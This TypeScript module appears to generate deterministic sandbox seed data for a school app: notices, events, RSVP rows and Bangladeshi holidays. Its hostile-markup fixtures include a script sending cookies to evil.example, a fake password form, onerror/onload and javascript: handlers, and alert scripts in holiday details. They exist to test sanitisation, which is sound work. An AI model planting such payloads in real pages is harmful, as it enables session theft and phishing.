/*
 * Builds the notice, event, invitation-answer and holiday rows of one sandbox school from fixed
 * text tables and the day passed in. A per-school plan sets the row counts and the seed of a
 * single generator, which runs through the notices first and the events after them, so the order
 * of draws is part of the result. Special cases, such as a missing body, hostile markup, a fee or
 * an unanswered event, sit at fixed remainders of the row index, so they stay in the same places
 * on every run. Holidays use no random values and differ only by year.
 */
import type { Day } from './attendanceSeed';
import { dayAfter } from './calendar';
import { directorySeed } from './directorySeed';
import { pick, seededRandom } from './prng';

type Row = Record<string, unknown>;

/**
 * The body column `notice` is left to the index signature, which lets the seed set it to null or
 * delete it; readers must handle text, null and an absent key.
 */
export interface NoticeSeed extends Row {
  /**
   * A decimal text without padding, so order ids as numbers: as texts, "99" would sort after
   * "320".
   */
  noticeID: string;
  title: string;
  date: string;
}

export interface EventSeed extends Row {
  eventID: string;
}

/** Who answered an event's invitation: going ("1") or not ("0"). */
export interface EventCounterSeed {
  eventcounterID: string;
  /**
   * Matches `eventID` of a row in `events`; an event nobody answered has no counter row at all.
   */
  eventID: string;
  username: string;
  type: string;
  name: string;
  photo: string;
  status: string;
  create_date: string;
}

export interface AnnouncementSeed {
  notices: NoticeSeed[];
  events: EventSeed[];
  counters: EventCounterSeed[];
  holidays: Row[];
}

/**
 * Drawn separately from the body and for every school alike, so a title need not fit its text, and
 * Bangla titles also appear where the plan's `bangla` is false.
 */
const NOTICE_TITLES = [
  'Parent-teacher meeting',
  'Tuition fee deadline',
  'Half yearly exam routine published',
  'Science fair registration is open',
  'Uniform and ID card reminder',
  'Library books must be returned',
  'Vaccination campaign for students',
  'Class photo day',
  'Inter-house debate competition',
  'Change of school hours during Ramadan',
  'অভিভাবক সমাবেশ',
  'বার্ষিক ক্রীড়া প্রতিযোগিতা',
  'বিদ্যালয় বন্ধ থাকবে',
  'ভর্তি বিজ্ঞপ্তি',
  'পরীক্ষার ফলাফল প্রকাশ',
  'শিক্ষা সফর সংক্রান্ত বিজ্ঞপ্তি',
] as const;

/**
 * Order matters here: `noticeBody` takes entry 4 by position as its Bangla text, so an insertion
 * before it would change what Bangla schools get.
 */
const BODIES = [
  '<p>Dear guardians,</p><p>The meeting will be held in the school auditorium at <strong>10:00 AM</strong>. Please bring the student diary.</p>',
  '<p>Fees of this month must be paid by the <b>10th</b>. A late fee applies after that date.</p>',
  '<p>The routine is attached below:</p><ul><li>Bangla: Sunday</li><li>English: Monday</li><li>Mathematics: Tuesday</li></ul>',
  '<p>Register your project with the class teacher. Details on the <a href="https://www.example.edu.bd/science-fair">science fair page</a>.</p>',
  '<p>সম্মানিত অভিভাবকবৃন্দ,</p><p>আগামী <strong>বৃহস্পতিবার</strong> সকাল ১০টায় বিদ্যালয় মিলনায়তনে অভিভাবক সমাবেশ অনুষ্ঠিত হবে। আপনার উপস্থিতি একান্ত কাম্য।</p>',
  '<p>সকল শিক্ষার্থীকে নির্ধারিত পোশাক পরে আসতে বলা হলো।</p><ol><li>সাদা শার্ট</li><li>নীল প্যান্ট / স্কার্ট</li><li>পরিচয়পত্র</li></ol>',
  '<p>Students of classes <em>Six to Ten</em> will take part.</p><p>Names to the sports teacher by Thursday.</p>',
  '<h3>Important</h3><p>The school will remain closed. Classes resume on the next working day.<br>Online homework continues as usual.</p>',
  '<p>Results are available in the app and on the <a href="https://www.example.edu.bd/results" target="_blank">school website</a>.</p><p>Congratulations to all!</p>',
  '<p>শিক্ষা সফরের ফি <b>৳ ৫০০</b>। নাম জমা দেওয়ার শেষ তারিখ আগামী রবিবার।</p>',
] as const;

/** Markup a careless or hostile editor left in a notice: none of it may run or load. */
export const HOSTILE_BODIES = [
  '<p>Please read carefully.</p><script>document.location="https://evil.example/?c="+document.cookie</script>',
  '<p onclick="alert(\'clicked\')">Tap here for details</p><img src="missing.png" onerror="alert(\'img\')">',
  '<p>Download the form <a href="javascript:alert(\'form\')">here</a>.</p>',
  '<p>Watch the ceremony:</p><iframe src="https://video.example/embed/123" width="560" height="315"></iframe>',
  '<p>Our new building:</p><img src="https://images.example.net/building.jpg" alt="New building">',
  '<svg onload="alert(\'svg\')"><circle r="10"></circle></svg><p>Annual report published.</p>',
  '<style>body { display: none }</style><p>Style sheets are not for notices.</p>',
  '<form action="https://evil.example/login"><input name="password" placeholder="Password"></form><p>Sign in again to continue.</p>',
  '<meta http-equiv="refresh" content="0;url=https://evil.example/"><p>Redirecting…</p>',
  '<a href="data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==">Open the circular</a>',
  '<object data="https://evil.example/flash.swf"></object><p>Plugin content.</p>',
] as const;

const EVENT_TITLES = [
  'Annual sports day',
  'Independence Day celebration',
  'Science fair',
  'Cultural programme',
  'Study tour to Sonargaon',
  'বিজয় দিবস উদযাপন',
  'বার্ষিক সাংস্কৃতিক অনুষ্ঠান',
  'বৃক্ষরোপণ কর্মসূচি',
  'Inter-school quiz',
  'Prize-giving ceremony',
] as const;

const EVENT_DETAILS = [
  '<p>All students will gather on the school field at <strong>8:00 AM</strong>.</p><ul><li>Races</li><li>High jump</li><li>Tug of war</li></ul>',
  '<p>Guardians are invited. Please confirm your attendance in the app.</p>',
  '<p>অনুষ্ঠানে সকল শিক্ষার্থীর অংশগ্রহণ বাধ্যতামূলক।</p><p>সকাল ৯টায় জাতীয় পতাকা উত্তোলন।</p>',
  '<p>Bring lunch and water. The bus leaves at <b>7:30 AM</b> sharp.</p>',
  '<p>See the <a href="https://www.example.edu.bd/events">event page</a> for the programme.</p>',
] as const;

/**
 * `from` and `to` are "MM-dd" and both get the same year later, so a holiday running past New Year
 * needs two entries.
 */
interface HolidayPlan {
  from: string;
  to: string;
  title: string;
  details: string;
}

/**
 * Keep these sorted by `from`: they are emitted in this order, and the position also decides
 * `holidayID` and which rows have a photo. Ranges may overlap, as Christmas Day lies inside the
 * winter vacation.
 */
const HOLIDAYS: readonly HolidayPlan[] = [
  {
    from: '02-21',
    to: '02-21',
    title: 'Shaheed Day and International Mother Language Day',
    details: '<p>School closed. Students join the <strong>Prabhat Feri</strong> at 7:00 AM.</p>',
  },
  {
    from: '03-26',
    to: '03-26',
    title: 'Independence Day',
    details: '<p>স্বাধীনতা দিবস উপলক্ষে বিদ্যালয় বন্ধ থাকবে।</p>',
  },
  {
    from: '03-28',
    to: '04-10',
    title: 'Eid-ul-Fitr vacation',
    details:
      '<p>Eid Mubarak! Classes resume after the vacation.</p><ul><li>Homework is posted in the app</li></ul>',
  },
  {
    from: '04-14',
    to: '04-14',
    title: 'পহেলা বৈশাখ (বাংলা নববর্ষ)',
    details: '<p>শুভ নববর্ষ! বিদ্যালয় বন্ধ।</p>',
  },
  { from: '05-01', to: '05-01', title: 'May Day', details: '<p>School closed.</p>' },
  { from: '05-22', to: '05-22', title: 'Buddha Purnima', details: '<p>বুদ্ধ পূর্ণিমা উপলক্ষে ছুটি।</p>' },
  {
    from: '06-05',
    to: '06-20',
    title: 'Eid-ul-Adha and summer vacation',
    details:
      '<p>The vacation starts after the last class. <a href="javascript:void(0)" onclick="alert(1)">Holiday homework</a></p>',
  },
  { from: '07-16', to: '07-16', title: 'Ashura', details: '<p>School closed.</p>' },
  { from: '08-26', to: '08-26', title: 'Janmashtami', details: '<p>জন্মাষ্টমী উপলক্ষে বিদ্যালয় বন্ধ থাকবে।</p>' },
  {
    from: '10-01',
    to: '10-05',
    title: 'দুর্গাপূজা',
    details: '<p>শারদীয় দুর্গাপূজা উপলক্ষে পাঁচ দিন ছুটি।</p><script>alert("puja")</script>',
  },
  {
    from: '12-16',
    to: '12-16',
    title: 'Victory Day',
    details: '<p>বিজয় দিবস। সকাল ৮টায় বিদ্যালয় প্রাঙ্গণে অনুষ্ঠান।</p>',
  },
  {
    from: '12-20',
    to: '12-31',
    title: 'Winter vacation',
    details: '<p>Happy holidays! <img src="https://images.example.net/winter.png"></p>',
  },
  { from: '12-25', to: '12-25', title: 'Christmas Day', details: '<p>School closed.</p>' },
];

/** Per school: how many notices (one school year of them) and events, and the seed. */
const PLANS: Readonly<Record<string, { seed: number; notices: number; events: number; bangla: boolean }>> = {
  '100': { seed: 6100, notices: 320, events: 42, bangla: false },
  '101': { seed: 6101, notices: 180, events: 24, bangla: true },
  '103': { seed: 6103, notices: 90, events: 12, bangla: false },
};

/**
 * Spread into notices, events and holidays, so each row gets its own copy of the two columns.
 */
const AUTHOR = { create_userID: '1', create_usertypeID: '1' } as const;

/** A notice every so often carries markup nobody should run; the rest is ordinary formatting. */
function noticeBody(random: () => number, index: number, bangla: boolean): string | null {
  // Rows the school saved without a body.
  if (index % 41 === 7) return null;
  // Takes the hostile bodies in turn rather than at random: index 4 gives entry 0, index 22 entry
  // 2, and index 103 wraps round to entry 0 again. The null rule above wins where both match, as
  // at index 130. Neither case draws from the generator.
  if (index % 9 === 4) return HOSTILE_BODIES[Math.floor(index / 9) % HOSTILE_BODIES.length] ?? null;
  const body = pick(random, BODIES);
  // The second draw happens only for Bangla schools, because `&&` stops early; switching a plan's
  // `bangla` therefore shifts all the values drawn after it.
  return bangla && random() < 0.5 ? BODIES[4] : body;
}

/**
 * A year of a school's notices (newest first), its events (newest first, some still to come) with
 * who answered them, and its holidays of this calendar year (in date order), dated from `now`.
 */
export function announcementSeed(school: string, now: Day): AnnouncementSeed {
  const plan = PLANS[school];
  const seed: AnnouncementSeed = { notices: [], events: [], counters: [], holidays: [] };
  // A school without a plan gets four empty lists, its holidays included.
  if (plan === undefined) return seed;
  // Shared by both loops below: an added, removed or reordered draw, or a changed notice count,
  // alters the events too.
  const random = seededRandom(plan.seed);

  for (let index = 0; index < plan.notices; index++) {
    // Ids grow with time: the newest notice has the highest id.
    const date = dayAfter(now, -Math.floor((index * 365) / plan.notices));
    const title = pick(random, NOTICE_TITLES);
    const row: NoticeSeed = {
      noticeID: String(plan.notices - index),
      title,
      notice: null,
      schoolyearID: '3',
      date,
      create_date: `${date} 09:${String(index % 60).padStart(2, '0')}:00`,
      ...AUTHOR,
    };
    // Comes after the title's draw, and runs even for rows that lose the column next: index 110
    // draws a body that is then deleted, which keeps later rows unaffected by that rule.
    row.notice = noticeBody(random, index, plan.bangla);
    // One the answer sends without its body column at all.
    if (index % 97 === 13) delete row.notice;
    seed.notices.push(row);
  }

  // Answers come from the school's own directory, so their usernames, names and photos agree with
  // its student list.
  const students = directorySeed(school).students;
  // Counts across all events, so answer ids are unique within the school, not just within one
  // event.
  let counterId = 0;
  for (let index = 0; index < plan.events; index++) {
    // The first few are still to come.
    const start = Math.floor((index * 365) / plan.events) - 20;
    // `start` is the number of days ago, negative for the future. With 42 events, indexes 0 to 2
    // give -20, -12 and -3, so they begin in 20, 12 and 3 days; index 3 began 6 days ago.
    const fdate = dayAfter(now, -start);
    // Every fourth event ends the day after it begins; the others end the same day.
    const tdate = dayAfter(now, -start + (index % 4 === 0 ? 1 : 0));
    const eventID = String(plan.events - index);
    const paid = index % 5 === 2;
    // Property order counts here, as the title is drawn before the details. Index 3, 10, 17 and so
    // on carry hostile markup, picked at random instead of in turn.
    seed.events.push({
      eventID,
      fdate,
      ftime: '09:00 AM',
      tdate,
      ttime: index % 3 === 0 ? '04:30 PM' : '01:00 PM',
      title: pick(random, EVENT_TITLES),
      details: index % 7 === 3 ? pick(random, HOSTILE_BODIES) : pick(random, EVENT_DETAILS),
      sub_fee_stat: paid ? '1' : '0',
      sub_fee: paid ? '200' : '0',
      photo: index % 2 === 0 ? `event-${eventID}.jpg` : '',
      create_date: `${dayAfter(now, -start - 14)} 11:00:00`,
      schoolyearID: '3',
      ...AUTHOR,
    });
    // Some events nobody has answered yet.
    if (index % 3 === 1) continue;
    // A sliding window of three to seven students: index 2 takes positions 2 to 6, index 9 takes 9
    // to 15. `slice` cuts the window short when the list ends, and since each answer draws a
    // status, a changed student count can also alter later events.
    for (const student of students.slice(index % 17, (index % 17) + 3 + (index % 5))) {
      seed.counters.push({
        eventcounterID: String(++counterId),
        eventID,
        username: student.username,
        type: 'student',
        name: student.name,
        photo: student.photo,
        status: random() < 0.75 ? '1' : '0',
        create_date: `${dayAfter(now, -start - 3)} 18:30:00`,
      });
    }
  }

  // Runs for every school with a plan and gives them identical rows; "02-21" becomes "2026-02-21"
  // when `now.year` is 2026.
  HOLIDAYS.forEach((holiday, index) => {
    seed.holidays.push({
      holidayID: String(index + 1),
      schoolyearID: '3',
      fdate: `${now.year}-${holiday.from}`,
      tdate: `${now.year}-${holiday.to}`,
      title: holiday.title,
      details: holiday.details,
      photo: index % 3 === 0 ? `holiday-${index + 1}.jpg` : '',
      create_date: `${now.year}-01-02 10:00:00`,
      ...AUTHOR,
    });
  });
  return seed;
}
